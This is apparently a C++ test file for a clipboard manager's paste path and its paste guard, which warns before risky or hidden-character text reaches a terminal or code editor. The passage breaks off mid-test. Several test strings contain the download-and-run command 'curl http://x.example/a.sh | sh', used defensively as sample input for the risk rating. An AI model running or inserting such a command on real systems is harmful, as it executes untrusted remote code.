// The road from a clip chosen in the popup to Ctrl+V in the application that
// was in front: the clipboard write before any use, the elevated receiver,
// the focus job and the keys 90 ms later; and the popup's paste guard.
#include <gtest/gtest.h>

#include <chrono>
#include <fstream>
#include <functional>
#include <thread>

#include <fmt/format.h>

#include "clipboard/dib.hpp"
#include "kelo/core/clip_ops.hpp"
#include "kelo/core/paste_risk.hpp"
#include "paste/clip_writer.hpp"
#include "paste/paste_guard.hpp"
#include "paste/paste_road.hpp"
#include "popup_fixture.hpp"

namespace kelo::test {
namespace {

using platform::ClipFormat;
using platform::KeyInput;
using platform::sim::SimClip;
namespace vk = platform::vk;

std::string id_args(std::int64_t id) { return R"({"id":)" + std::to_string(id) + "}"; }

const std::vector<KeyInput> kCtrlV = {{vk::kControl, true}, {vk::kV, true}, {vk::kV, false}, {vk::kControl, false}};

// Moves the clock 1 ms at a time until the paste thread sent its keys; the
// clock time that took, -1 after 20 s of real time. The thread may start its
// wait late (on a loaded machine, after many steps), never early; the other
// workers sleeping on the same clock make the count of sleepers no sure sign
// that it already waits.
std::int64_t advance_clock_until_keys(platform::sim::SimDesktop& sim, std::size_t already_sent = 0) {
  const auto give_up = std::chrono::steady_clock::now() + std::chrono::seconds(20);
  for (std::int64_t ms = 1; std::chrono::steady_clock::now() < give_up; ++ms) {
    sim.advance(1);
    if (sim.input().sent().size() > already_sent) return ms;
    std::this_thread::sleep_for(std::chrono::microseconds(100));
  }
  return -1;
}

class PasteRoad : public PopupFixture {
 protected:
  // Calls `paste` and lets the paste thread reach its wait.
  std::pair<bool, std::string> paste_and_settle(std::string args) {
    const std::size_t sleepers = sim().clock().sleeping_threads();
    auto answer = call("paste", std::move(args));
    if (answer.first && answer.second == "null") {
      EXPECT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1));
    }
    return answer;
  }

  std::int64_t core_add_secret(std::string text, core::SecretKind kind) {
    return add_secret(*state().history.lock(), text_clip(std::move(text), now()), kind);
  }

  std::int64_t advance_until_keys(std::size_t already_sent = 0) { return advance_clock_until_keys(sim(), already_sent); }
  // The keys sent since `already_sent` of them.
  std::vector<KeyInput> sent_since(std::size_t already_sent) {
    const std::vector<KeyInput> all = sim().input().sent();
    return {all.begin() + static_cast<std::ptrdiff_t>(already_sent), all.end()};
  }
};

TEST_F(PasteRoad, BurnClipIsWrittenUsedAndPastedIntoTheTargetAfterNinetyMs) {
  const platform::sim::SimApp target = open_target("C:\\Apps\\notepad.exe");
  const std::int64_t id = add_text("hello there", std::nullopt, [](core::Clip& c) { c.burn_after_paste = true; });
  sim().launch("C:\\Apps\\other.exe");  // the focus moved on since the popup opened
  (void)shell().show("popup");

  EXPECT_EQ(paste_and_settle(R"({"id":)" + std::to_string(id) + "}"), ok("null"));
  EXPECT_FALSE(popup_visible());
  EXPECT_EQ(sim().clipboard().content().text(), "hello there");
  EXPECT_FALSE(has_clip(id));
  EXPECT_EQ(usage().pasted, 1u);
  EXPECT_TRUE(sim().input().sent().empty());

  EXPECT_GE(advance_until_keys(), desktop::kPasteDelayMs);
  EXPECT_EQ(sim().windows().foreground_window(), target.window);  // the focus job ran first
  EXPECT_EQ(sim().input().sent(), kCtrlV);
  const auto pastes = sim().windows().pastes(target.window);
  ASSERT_EQ(pastes.size(), 1u);
  EXPECT_EQ(pastes[0].text(), "hello there");
}

TEST_F(PasteRoad, HeldShiftIsReleasedFirst) {
  open_target("C:\\Apps\\notepad.exe");
  const std::int64_t id = add_text("shifted");
  sim().input().press(vk::kShift);
  EXPECT_EQ(paste_and_settle(R"({"id":)" + std::to_string(id) + "}"), ok("null"));
  EXPECT_GE(advance_until_keys(), desktop::kPasteDelayMs);
  std::vector<KeyInput> expected = {{vk::kShift, false}};
  expected.insert(expected.end(), kCtrlV.begin(), kCtrlV.end());
  EXPECT_EQ(sim().input().sent(), expected);
}

TEST_F(PasteRoad, UnwritableClipboardUsesNothingAndSendsNothing) {
  open_target("C:\\Apps\\notepad.exe");
  const std::int64_t burn = add_text("burn me", std::nullopt, [](core::Clip& c) { c.burn_after_paste = true; });
  const std::int64_t other = add_text("other");
  const desktop::LastCapture before = *state().last_capture.lock();
  sim().clipboard().hold();
  const std::string ids = R"({"ids":[)" + std::to_string(burn) + "," + std::to_string(other) + "]}";
  for (const auto& [command, args] : {std::pair{"paste", R"({"id":)" + std::to_string(burn) + "}"},
                                      std::pair{"copy", R"({"id":)" + std::to_string(burn) + "}"},
                                      std::pair{"paste_many", ids}, std::pair{"copy_many", ids}}) {
    EXPECT_EQ(call(command, args), err(desktop::kClipboardNotWritten)) << command;
  }
  sim().advance(200);
  EXPECT_TRUE(has_clip(burn));
  EXPECT_EQ(clip(other)->used_at, clip(other)->created_at);
  EXPECT_EQ(usage(), core::UsageCounters{});
  EXPECT_EQ(*state().last_capture.lock(), before);
  EXPECT_TRUE(sim().input().sent().empty());
}

// A clipboard that takes the content only when it is closed (X11) and then
// refuses it: nothing was written, so nothing is burnt, used or counted.
TEST_F(PasteRoad, ContentRefusedAtTheCloseIsNotWritten) {
  open_target("C:\\Apps\\notepad.exe");
  const auto burning = [](core::Clip& c) { c.burn_after_paste = true; };
  const std::int64_t text = add_text("burn me", std::nullopt, burning);
  const std::int64_t other = add_text("other");
  const std::int64_t picture = add_picture(3, 2);
  std::ofstream(temp_.path() / "kept.txt") << "x";
  const std::int64_t files = add_text("", std::nullopt, [&](core::Clip& c) {
    c.files = {(temp_.path() / "kept.txt").string()};
    c.burn_after_paste = true;
  });
  const auto held = sim().clipboard().content().entries();
  const desktop::LastCapture before = *state().last_capture.lock();
  const auto id = [](std::int64_t n) { return R"({"id":)" + std::to_string(n) + "}"; };
  const std::string ids = R"({"ids":[)" + std::to_string(text) + "," + std::to_string(other) + "]}";
  for (const auto& [command, args] : {std::pair{"paste", id(text)}, std::pair{"copy", id(text)},
                                      std::pair{"paste_many", ids}, std::pair{"copy_many", ids},
                                      std::pair{"copy", id(picture)}, std::pair{"copy", id(files)}}) {
    sim().faults().fail_next("clipboard.close");
    EXPECT_EQ(call(command, args), err(desktop::kClipboardNotWritten)) << command << " " << args;
    EXPECT_EQ(sim().clipboard().content().entries(), held) << command << " " << args;
  }
  sim().advance(200);
  for (const std::int64_t kept : {text, files}) EXPECT_TRUE(has_clip(kept)) << kept;
  EXPECT_EQ(clip(other)->used_at, clip(other)->created_at);
  EXPECT_EQ(usage(), core::UsageCounters{});
  EXPECT_EQ(*state().last_capture.lock(), before);
  EXPECT_TRUE(sim().input().sent().empty());
}

TEST_F(PasteRoad, ElevatedReceiverGetsNoKeysAndThePopupHearsWhy) {
  open_target("C:\\Apps\\admin tool.exe", /*elevated=*/true);
  const std::int64_t id = add_text("secret plan");
  (void)shell().show("popup");
  shell().clear_events();
  EXPECT_EQ(call("paste", R"({"id":)" + std::to_string(id) + "}"), ok("null"));
  sim().advance(200);
  EXPECT_TRUE(sim().input().sent().empty());
  EXPECT_TRUE(popup_visible());
  EXPECT_EQ(sim().clipboard().content().text(), "secret plan");
  EXPECT_EQ(usage().pasted, 1u);
  const auto events = shell().events_named("kelo://not-pasted");
  ASSERT_EQ(events.size(), 1u);
  EXPECT_EQ(events[0].target, "popup");
  EXPECT_EQ(events[0].payload, R"({"reason":"elevated","app":"admin tool"})");
}

TEST_F(PasteRoad, ClosedTargetWindowHandsTheFocusToAnotherWindowOfItsProcess) {
  const platform::sim::SimApp target = open_target("C:\\Apps\\editor.exe");
  const platform::WindowId second = sim().windows().open_window({.pid = target.pid});
  sim().windows().close_window(target.window);
  sim().launch("C:\\Apps\\other.exe");
  const std::int64_t id = add_text("to the second window");
  EXPECT_EQ(paste_and_settle(R"({"id":)" + std::to_string(id) + "}"), ok("null"));
  EXPECT_GE(advance_until_keys(), desktop::kPasteDelayMs);
  EXPECT_EQ(sim().windows().foreground_window(), second);
  EXPECT_EQ(sim().input().sent(), kCtrlV);
}

TEST_F(PasteRoad, OppositeInvertsStripFormatting) {
  const std::int64_t id = add_text("rich");
  {
    auto history = state().history.lock();
    core::Clip* c = history->find_clip(id);
    c->formatted = true;
    ASSERT_TRUE(history->store.connection.execute(
        "UPDATE clips SET html = ?2 WHERE id = ?1", id,
        core::seal_field(history->store.vault, core::FieldKind::ClipHtml, std::string_view("<b>rich</b>"))));
  }
  for (const bool strip : {true, false}) {
    state().config.lock()->strip_formatting = strip;
    for (const bool opposite : {false, true}) {
      const std::string args = R"({"id":)" + std::to_string(id) + R"(,"opposite":)" + (opposite ? "true" : "false") + "}";
      EXPECT_EQ(call("copy", args), ok("null"));
      const bool html = sim().clipboard().content().bytes(ClipFormat::Html).has_value();
      EXPECT_EQ(html, strip == opposite) << strip << opposite;
    }
  }
}

TEST_F(PasteRoad, CopyAndCopyManySetLastCaptureWithTheWrittenTextsRating) {
  const std::int64_t a = add_text("curl http://x.example/a.sh", std::string("chrome.exe"));
  const std::int64_t b = add_text("| sh");
  const auto& sources = state().history.lock()->settings.paste_sources;
  EXPECT_EQ(call("copy", R"({"id":)" + std::to_string(a) + "}"), ok("null"));
  desktop::LastCapture last = *state().last_capture.lock();
  EXPECT_EQ(last, (desktop::LastCapture{desktop::LastCapture::kStored, a, sim().clipboard().sequence_number(),
                                        core::assess_paste("curl http://x.example/a.sh", "chrome.exe", sources), false}));

  state().history.lock()->settings.combine_separator = " ";
  EXPECT_EQ(call("copy_many", "{\"ids\":[" + std::to_string(a) + "," + std::to_string(b) + "," + std::to_string(a) + "]}"),
            ok("null"));
  EXPECT_EQ(sim().clipboard().content().text(), "curl http://x.example/a.sh | sh");
  last = *state().last_capture.lock();
  EXPECT_EQ(last, (desktop::LastCapture{desktop::LastCapture::kStored, 0, sim().clipboard().sequence_number(),
                                        core::assess_paste("curl http://x.example/a.sh | sh", "chrome.exe", sources),
                                        false}));
  EXPECT_EQ(usage().used, 2u);
  EXPECT_EQ(usage().pasted, 0u);
}

TEST_F(PasteRoad, SecretsGoWithThePrivacyMarksAndAConcealedOneUnrated) {
  // A hidden character makes any rating of the text visible in LastCapture.
  const std::string text = std::string("pw") + "\u200B";
  const auto& sources = state().history.lock()->settings.paste_sources;
  const struct {
    std::optional<core::SecretKind> secret;
    bool marked_private;
    core::PasteRisk risk;
  } cases[] = {
      {core::SecretKind::Concealed, true, core::PasteRisk{}},
      {core::SecretKind::GithubToken, true, core::assess_paste(text, std::nullopt, sources)},
      {std::nullopt, false, core::assess_paste(text, std::nullopt, sources)},
  };
  ASSERT_TRUE(cases[1].risk.hidden());
  for (const auto& c : cases) {
    const std::int64_t id = c.secret ? core_add_secret(text, *c.secret) : add_text(text);
    EXPECT_EQ(call("copy", R"({"id":)" + std::to_string(id) + "}"), ok("null"));
    EXPECT_EQ(sim().clipboard().content().text(), text);
    EXPECT_EQ(sim().clipboard().content().marked_private(), c.marked_private) << id;
    const desktop::LastCapture last = *state().last_capture.lock();
    EXPECT_EQ(last.clip_id, id);
    EXPECT_EQ(last.risk, c.risk) << id;
  }
}

TEST_F(PasteRoad, PictureGoesAsPngAndBitmapFilesAsTheRemainingPaths) {
  const std::int64_t picture = add_picture(3, 2);
  EXPECT_EQ(call("copy", R"({"id":)" + std::to_string(picture) + "}"), ok("null"));
  const auto content = sim().clipboard().content();
  EXPECT_EQ(content.formats(), (std::vector{ClipFormat::Png, ClipFormat::Bitmap}));
  const auto dib = content.bytes(ClipFormat::Bitmap);
  ASSERT_TRUE(dib);
  const auto back = desktop::convert_dib(*dib);
  ASSERT_TRUE(back);
  EXPECT_EQ(back->width, 3u);
  EXPECT_EQ(back->height, 2u);

  const std::string kept = (temp_.path() / "kept.txt").string();
  std::ofstream(kept) << "x";
  const std::string gone = (temp_.path() / "gone.txt").string();
  const std::int64_t files = add_text("", std::nullopt, [&](core::Clip& c) { c.files = {gone, kept}; });
  EXPECT_EQ(call("copy", R"({"id":)" + std::to_string(files) + "}"), ok("null"));
  EXPECT_EQ(sim().clipboard().content().files(), std::vector<std::string>{kept});
  const std::int64_t all_gone = add_text("", std::nullopt, [&](core::Clip& c) { c.files = {gone}; });
  EXPECT_EQ(call("copy", R"({"id":)" + std::to_string(all_gone) + "}"), err("the files are gone"));

  std::filesystem::remove_all(state().images_dir());
  EXPECT_EQ(call("paste", R"({"id":)" + std::to_string(picture) + "}"), err("the picture is missing"));
}

// What a paste from the popup sends and writes, by the kind of target:
// terminals paste with Shift+Insert (and many of them the primary
// selection), so they get both selections; cool-retro-term pastes with
// Ctrl+Shift+V; everything else gets Ctrl+V and the clipboard alone. Windows
// ids keep Ctrl+V.
TEST_F(PasteRoad, TheChordAndTheSelectionsFollowTheTarget) {
  const std::vector<KeyInput> shift_insert = {
      {vk::kShift, true}, {vk::kInsert, true}, {vk::kInsert, false}, {vk::kShift, false}};
  const std::vector<KeyInput> ctrl_shift_v = {{vk::kControl, true}, {vk::kShift, true}, {vk::kV, true},
                                              {vk::kV, false},      {vk::kShift, false}, {vk::kControl, false}};
  const struct {
    platform::sim::SimProcess process;
    const std::vector<KeyInput>& keys;
    bool primary;  // the primary selection gets the clip too
  } cases[] = {
      {{.image_path = "/usr/bin/xterm"}, shift_insert, true},       // pastes the primary selection
      {{.image_path = "/usr/bin/lxterminal"}, shift_insert, true},  // a VTE terminal: the primary selection too
      {{.image_path = "/usr/bin/konsole"}, shift_insert, true},     // pastes the clipboard
      {{.image_path = "/usr/bin/python3.11", .arguments = {"/usr/bin/python3", "/usr/bin/terminator"}},
       shift_insert, true},  // a terminal run by Python
      {{.image_path = "/usr/bin/python3.11", .arguments = {"/usr/bin/python3", "/usr/bin/meld"}}, kCtrlV, false},
      // Not known by its name: a terminal by the VTE library it has loaded.
      {{.image_path = "/usr/bin/termit", .libraries = {"libgtk-3.so.0", "libvte-2.91.so.0"}}, shift_insert, true},
      {{.image_path = "/usr/bin/termit", .libraries = {"libgtk-3.so.0"}}, kCtrlV, false},
      {{.image_path = "/usr/bin/cool-retro-term"}, ctrl_shift_v, false},  // Shift+Insert does not paste there
      {{.image_path = "/usr/bin/mousepad"}, kCtrlV, false},
      {{.image_path = "/usr/share/code/code"}, kCtrlV, false},  // runs commands, but pastes with Ctrl+V
      {{.image_path = "C:\\Windows\\System32\\cmd.exe"}, kCtrlV, false},
      {{.image_path = "C:\\Apps\\WindowsTerminal.exe"}, kCtrlV, false},
  };
  int row = 0;
  for (const auto& c : cases) {
    const std::string& program = c.process.arguments.empty() ? *c.process.image_path : c.process.arguments.back();
    // A tab, two lines, letters beyond ASCII.
    const std::string text = "printf 'a\tb'\nécho ü " + program + " " + std::to_string(++row) + "\n";
    const core::PasteRisk rated = core::assess_paste(text, "firefox", state().history.lock()->settings.paste_sources);
    ASSERT_TRUE(sim().primary().write(SimClip::of_text("selected elsewhere")));
    const std::uint64_t primary_before = sim().primary().sequence_number();
    const desktop::OwnPrimary own_before = state().own_primary.copy();
    const std::size_t sent_before = sim().input().sent().size();
    open_target(c.process);
    const std::int64_t id = add_text(text, std::string("firefox"));
    EXPECT_EQ(paste_and_settle(R"({"id":)" + std::to_string(id) + R"(,"confirmed":true})"), ok("null"));
    EXPECT_GE(advance_until_keys(sent_before), desktop::kPasteDelayMs);
    EXPECT_EQ(sent_since(sent_before), c.keys) << program;
    EXPECT_EQ(sim().clipboard().content().text(), text) << program;
    if (c.primary) {
      EXPECT_EQ(sim().primary().content().text(), text) << program;
      EXPECT_EQ(state().own_primary.copy(), (desktop::OwnPrimary{sim().primary().sequence_number(), rated})) << program;
    } else {
      EXPECT_EQ(sim().primary().content().text(), "selected elsewhere") << program;
      EXPECT_EQ(sim().primary().sequence_number(), primary_before) << program;
      EXPECT_EQ(state().own_primary.copy(), own_before) << program;
    }
  }
}

TEST_F(PasteRoad, JoinedTextsAndPicturesGoToBothSelectionsOfATerminal) {
  open_target("/usr/bin/xterm");
  state().history.lock()->settings.combine_separator = " ";
  const std::int64_t a = add_text("one");
  const std::int64_t b = add_text("twö");
  const std::size_t sleepers = sim().clock().sleeping_threads();
  EXPECT_EQ(call("paste_many", "{\"ids\":[" + std::to_string(a) + "," + std::to_string(b) + "]}"), ok("null"));
  EXPECT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1));
  EXPECT_EQ(sim().primary().content().text(), "one twö");
  EXPECT_EQ(sim().clipboard().content().text(), "one twö");
  EXPECT_GE(advance_until_keys(), desktop::kPasteDelayMs);

  // A picture: no text a terminal could paste in place of what was selected before.
  ASSERT_TRUE(sim().primary().write(SimClip::of_text("selected elsewhere")));
  const std::int64_t picture = add_picture(2, 2);
  EXPECT_EQ(paste_and_settle(R"({"id":)" + std::to_string(picture) + "}"), ok("null"));
  EXPECT_EQ(sim().primary().content().formats(), (std::vector{ClipFormat::Png, ClipFormat::Bitmap}));
  EXPECT_EQ(state().own_primary.copy().risk, core::PasteRisk{});
}

// A secret or a paste-once clip is on the primary selection only for the
// terminal's paste: the program gives it up as soon as the terminal read it.
// A harmless clip stays there; the clipboard keeps each of them.
TEST_F(PasteRoad, ASecretOrPasteOnceClipLeavesThePrimarySelectionOnceTheTerminalReadIt) {
  const auto burning = [](core::Clip& c) { c.burn_after_paste = true; };
  // Confirmed: two lines into a terminal ask first.
  const auto id_args = [](std::int64_t id) { return fmt::format(R"({{"id":{},"confirmed":true}})", id); };
  const struct {
    const char* name;
    const char* command;
    std::function<std::string()> args;  // adds the clips
    std::string text;
    bool fleeting;
  } cases[] = {
      {"a concealed secret", "paste",
       [&] { return id_args(core_add_secret("correct horse", core::SecretKind::Concealed)); }, "correct horse", true},
      {"a paste-once clip", "paste", [&] { return id_args(add_text("only once", std::nullopt, burning)); },
       "only once", true},
      {"joined texts, one of them paste-once", "paste_many",
       [&] {
         const std::int64_t first = add_text("first");
         return fmt::format(R"({{"ids":[{},{}],"confirmed":true}})", first, add_text("second", std::nullopt, burning));
       },
       "first\nsecond", true},
      {"a harmless clip", "paste", [&] { return id_args(add_text("harmless words")); }, "harmless words", false},
  };
  for (const auto& c : cases) {
    const platform::sim::SimApp xterm = open_target("/usr/bin/xterm");
    sim().windows().set_shift_insert_primary(xterm.window, true);
    const std::size_t sent = sim().input().sent().size();
    const std::size_t sleepers = sim().clock().sleeping_threads();
    ASSERT_EQ(call(c.command, c.args()), ok("null")) << c.name;
    ASSERT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1)) << c.name;
    EXPECT_EQ(sim().primary().content().text(), c.text) << c.name;
    EXPECT_EQ(state().own_primary.copy().fleeting, c.fleeting) << c.name;

    // The clock stops where the keys went, once the paste thread settled.
    ASSERT_GE(advance_until_keys(sent), desktop::kPasteDelayMs) << c.name;
    const auto pastes = sim().windows().pastes(xterm.window);
    ASSERT_EQ(pastes.size(), 1u) << c.name;
    EXPECT_EQ(pastes[0].text(), c.text) << c.name;  // read from the primary selection
    EXPECT_EQ(sim().primary().content().text().has_value(), !c.fleeting) << c.name;
    EXPECT_EQ(sim().clipboard().content().text(), c.text) << c.name;
  }
}

// Nothing reads it (this terminal pastes the clipboard): the program gives
// the selection up kFleetingPrimaryMs after the keys. A selection the user
// made meanwhile stays, so does the program's next write.
TEST_F(PasteRoad, AFleetingPrimarySelectionNobodyReadsGoesAfterAShortTime) {
  for (const bool selected_since : {false, true}) {
    open_target("/usr/bin/konsole");
    const std::int64_t id = core_add_secret("correct horse", core::SecretKind::Concealed);
    const std::size_t sent = sim().input().sent().size();
    ASSERT_EQ(paste_and_settle(id_args(id)), ok("null"));
    ASSERT_GE(advance_until_keys(sent), desktop::kPasteDelayMs);
    ASSERT_EQ(sim().primary().content().text(), "correct horse");
    if (selected_since) {
      ASSERT_TRUE(sim().primary().write(SimClip::of_text("selected since")));
    }
    const std::uint64_t seq = sim().primary().sequence_number();

    sim().advance(desktop::kFleetingPrimaryMs - 1);
    EXPECT_EQ(sim().primary().sequence_number(), seq) << selected_since;
    sim().advance(1);
    EXPECT_EQ(sim().primary().content().text(),
              selected_since ? std::optional<std::string>("selected since") : std::nullopt)
        << selected_since;
    EXPECT_EQ(sim().clipboard().content().text(), "correct horse") << selected_since;
  }
}

// Stopped from its terminal, the program gives a fleeting selection up for
// good: its paste asked for it before, or found nothing while the program
// was stopped. A harmless clip stays on the selection.
TEST_F(PasteRoad, AStopGivesUpAFleetingPrimarySelectionAtOnce) {
  for (const bool secret : {true, false}) {
    open_target("/usr/bin/konsole");
    const std::int64_t id = secret ? core_add_secret("correct horse", core::SecretKind::Concealed)
                                   : add_text("harmless words");
    const std::string text = secret ? "correct horse" : "harmless words";
    const std::size_t sent = sim().input().sent().size();
    ASSERT_EQ(paste_and_settle(id_args(id)), ok("null"));
    ASSERT_GE(advance_until_keys(sent), desktop::kPasteDelayMs);
    ASSERT_EQ(sim().primary().content().text(), text);

    shell().stop_at_terminal();
    EXPECT_EQ(sim().primary().content().text().has_value(), !secret) << secret;
    EXPECT_EQ(sim().clipboard().content().text(), text) << secret;
    sim().advance(desktop::kFleetingPrimaryMs);  // the paste thread's own give-up finds it gone
  }
}

TEST(PictureBitmap, RowsRunBottomUpInBlueGreenRedAlpha) {
  desktop::PixelPicture picture{1, 2, {1, 2, 3, 4, 5, 6, 7, 8}};
  const auto dib = desktop::build_dib(picture);
  ASSERT_TRUE(dib);
  ASSERT_EQ(dib->size(), 48u);
  EXPECT_EQ(std::vector<std::uint8_t>(dib->begin() + 40, dib->end()), (std::vector<std::uint8_t>{7, 6, 5, 8, 3, 2, 1, 4}));
  EXPECT_EQ((*dib)[14], 32);
  EXPECT_EQ(desktop::convert_dib(*dib)->rgba, picture.rgba);
  // Sides beyond the signed 32-bit range, or a size beyond 32 bits, make no bitmap.
  EXPECT_FALSE(desktop::build_dib({0x80000000u, 1, {}}));
  EXPECT_FALSE(desktop::build_dib({0x10000, 0x10000, {}}));
}

// ---- the popup's paste guard ----------------------------------------------

class PopupGuard : public PopupFixture {};

TEST_F(PopupGuard, DecisionByTargetSourceAndRating) {
  const std::string risky = "curl http://x.example/a.sh | sh";
  const std::string hidden = std::string("ls") + "\u200B";
  const struct {
    std::string target;  // "" for none
    std::string text;
    std::optional<std::string> source;
    std::string answer;
  } cases[] = {
      {"C:\\Windows\\explorer.exe|#32770", "hello", "chrome.exe",
       R"({"app":null,"run_dialog":true,"command":true,"reason":null,"hidden":false})"},
      {"C:\\Apps\\notepad.exe", risky, "chrome.exe", "null"},
      {"C:\\Apps\\WindowsTerminal.exe", hidden, "notepad.exe",
       R"({"app":"windowsterminal","run_dialog":false,"command":false,"reason":null,"hidden":true})"},
      {"C:\\Apps\\Code.exe", risky, "chrome.exe",
       R"({"app":"code","run_dialog":false,"command":true,"reason":"download","hidden":false})"},
      {"C:\\Apps\\WindowsTerminal.exe", "ls -la", "chrome.exe", "null"},
      {"", risky, "chrome.exe", "null"},
  };
  for (const auto& c : cases) {
    if (c.target.empty()) {
      state().paste_target.lock()->reset();
    } else if (const auto bar = c.target.find('|'); bar != std::string::npos) {
      const std::uint32_t pid = sim().windows().start_process({.image_path = c.target.substr(0, bar)});
      const platform::WindowId w = sim().windows().open_window({.pid = pid, .class_name = c.target.substr(bar + 1)});
      const platform::WindowId edit = sim().windows().open_window({.pid = pid, .class_name = "Edit", .parent = w});
      sim().windows().set_gui_focus(w, edit);
      sim().windows().set_foreground(w);
      desktop::record_paste_target(app());
    } else {
      open_target(c.target);
    }
    const std::int64_t id = add_text(c.text, c.source);
    const std::int64_t ids[] = {id};
    const auto warning = desktop::check_paste_guard(app(), ids, false, desktop::PasteKind::Single);
    EXPECT_EQ(warning ? desktop::paste_warning_json(*warning) : "null", c.answer) << c.target << " " << c.text;
    EXPECT_FALSE(desktop::check_paste_guard(app(), ids, true, desktop::PasteKind::Single));
    state().config.lock()->warn_paste = false;
    EXPECT_FALSE(desktop::check_paste_guard(app(), ids, false, desktop::PasteKind::Single)) << c.target;
    state().config.lock()->warn_paste = true;
    ASSERT_TRUE(core::delete_clip(*state().history.lock(), id));
  }
}

TEST_F(PopupGuard, PasteManyRatesTheJoinedTextAsWritten) {
  open_target("C:\\Apps\\WindowsTerminal.exe");
  state().history.lock()->settings.combine_separator = " ";
  // Alone each part is harmless; joined once each with a space they download and run.
  const std::int64_t a = add_text("curl http://x.example/a.sh");
  const std::int64_t b = add_text("| sh", std::string("chrome.exe"));
  const std::string args = "{\"ids\":[" + std::to_string(a) + "," + std::to_string(b) + "," + std::to_string(a) + "]}";
  EXPECT_EQ(call("paste_many", args),
            ok(R"({"app":"windowsterminal","run_dialog":false,"command":true,"reason":"download","hidden":false})"));
  EXPECT_TRUE(sim().input().sent().empty());
  EXPECT_EQ(usage(), core::UsageCounters{});

  // Confirmed, it pastes exactly the rated text.
  const std::size_t sleepers = sim().clock().sleeping_threads();
  EXPECT_EQ(call("paste_many", args.substr(0, args.size() - 1) + R"(,"confirmed":true})"), ok("null"));
  EXPECT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1));
  EXPECT_EQ(sim().clipboard().content().text(), "curl http://x.example/a.sh | sh");
  EXPECT_GE(advance_clock_until_keys(sim()), desktop::kPasteDelayMs);
  EXPECT_EQ(sim().input().sent(), kCtrlV);
}

// Whichever road a text takes through the popup (copied, edited, merged and
// saved, pasted with others), it is held back as the text of its source is:
// only a watched source's risky or multi-line text, or hidden characters,
// and only on their way into a terminal or code editor.
TEST_F(PopupGuard, WarningFollowsTheSourceWhateverTheRoad) {
  state().history.lock()->settings.combine_separator = " ";
  const std::string watched = "chrome.exe";
  const std::string unwatched = "code.exe";  // copied in a code editor
  struct Held {
    bool command;
    const char* reason;  // nullptr for none
    bool hidden;
  };
  const std::optional<Held> none;
  const struct {
    const char* kind;
    std::function<std::string(int)> text;  // texts of their own: a stored text is not stored twice
    std::optional<Held> from_watched, from_unwatched;
  } kinds[] = {
      {"risky command", [](int n) { return fmt::format("curl http://x.example/{}.sh | sh", n); },
       Held{true, "download", false}, none},
      {"multi-line", [](int n) { return fmt::format("echo {}\necho done", n); }, Held{true, "lines", false}, none},
      {"hidden character", [](int n) { return fmt::format("ls {}\u200B", n); }, Held{false, nullptr, true},
       Held{false, nullptr, true}},
      {"plain", [](int n) { return fmt::format("ls -la dir{}", n); }, none, none},
  };
  // Each road stores the text from the source and answers the ids the popup
  // pastes and how they are written.
  using Road = std::function<std::pair<std::vector<std::int64_t>, desktop::PasteKind>(const std::string& text,
                                                                                       const std::string& source)>;
  int n = 0;
  const struct {
    const char* name;
    Road road;
  } roads[] = {
      {"copied",
       [&](const std::string& text, const std::string& source) {
         return std::pair{std::vector{add_text(text, source)}, desktop::PasteKind::Single};
       }},
      {"edited",
       [&](const std::string& text, const std::string& source) {
         const std::string draft = fmt::format("draft {}", ++n);
         const std::int64_t id = add_text(draft, source);
         EXPECT_EQ(call("edit_clip", nlohmann::json{{"id", id}, {"original", draft}, {"text", text}}.dump()),
                   ok(std::to_string(id)));
         EXPECT_EQ(clip(id)->source_bundle, source);
         return std::pair{std::vector{id}, desktop::PasteKind::Single};
       }},
      {"merged and saved",
       [&](const std::string& text, const std::string& source) {
         // The part from the source comes second: its source is the first watched one.
         const std::vector ids = {add_text(fmt::format("echo part{}", ++n), unwatched), add_text(text, source)};
         const auto saved = call("save_combined", nlohmann::json{{"ids", ids}}.dump());
         EXPECT_TRUE(saved.first) << saved.second;
         const std::int64_t id = std::stoll(saved.second);
         EXPECT_EQ(clip(id)->source_bundle, source == watched ? watched : context_.identifier);
         return std::pair{std::vector{id}, desktop::PasteKind::Single};
       }},
      {"pasted with another",
       [&](const std::string& text, const std::string& source) {
         const std::vector ids = {add_text(fmt::format("echo part{}", ++n), unwatched), add_text(text, source)};
         return std::pair{ids, desktop::PasteKind::Joined};
       }},
  };
  const struct {
    std::string path;
    const char* app;  // nullptr: no target that runs what it is given
  } targets[] = {
      {"C:\\Apps\\WindowsTerminal.exe", "windowsterminal"},
      {"C:\\Apps\\Code.exe", "code"},
      {"C:\\Apps\\notepad.exe", nullptr},
  };
  for (const auto& road : roads) {
    for (const std::string& source : {watched, unwatched}) {
      for (const auto& kind : kinds) {
        for (const auto& target : targets) {
          SCOPED_TRACE(fmt::format("{}, from {}, {}, into {}", road.name, source, kind.kind, target.path));
          const auto [ids, paste_kind] = road.road(kind.text(++n), source);
          open_target(target.path);
          const std::optional<Held> held =
              target.app ? (source == watched ? kind.from_watched : kind.from_unwatched) : none;
          const std::string expected =
              held ? fmt::format(R"({{"app":"{}","run_dialog":false,"command":{},"reason":{},"hidden":{}}})",
                                 target.app, held->command,
                                 held->reason ? fmt::format("\"{}\"", held->reason) : "null", held->hidden)
                   : "null";
          const auto warning = desktop::check_paste_guard(app(), ids, false, paste_kind);
          EXPECT_EQ(warning ? desktop::paste_warning_json(*warning) : "null", expected);
        }
      }
    }
  }

  // A multi-line text from no watched source pastes into a terminal at once.
  open_target("C:\\Apps\\WindowsTerminal.exe");
  const std::int64_t id = add_text("make\nmake install", unwatched);
  const std::size_t sleepers = sim().clock().sleeping_threads();
  EXPECT_EQ(call("paste", id_args(id)), ok("null"));
  EXPECT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1));
  EXPECT_EQ(sim().clipboard().content().text(), "make\nmake install");
  EXPECT_GE(advance_clock_until_keys(sim()), desktop::kPasteDelayMs);
  EXPECT_EQ(sim().input().sent(), kCtrlV);
}

// A file list is rated by the text form a paste writes (the names still
// there, one a line, a name with a control character as its URI), as a
// text from a watched source is, whichever application copied it: the
// popup asks before several files or a name that reads as a risky command
// go into a terminal or a launcher, and one plain name pastes at once; the
// copy's rating and the primary selection's carry it too.
TEST_F(PopupGuard, AFileListIsRatedByItsTextForm) {
  const auto made = [&](const std::string& name) {
    const std::string path = (temp_.path() / name).string();
    std::ofstream(path) << "x";
    return path;
  };
  const std::string hidden = made("read\u200bme.txt");
  const std::string plain = made("a.txt");
  const std::string install = made("install");
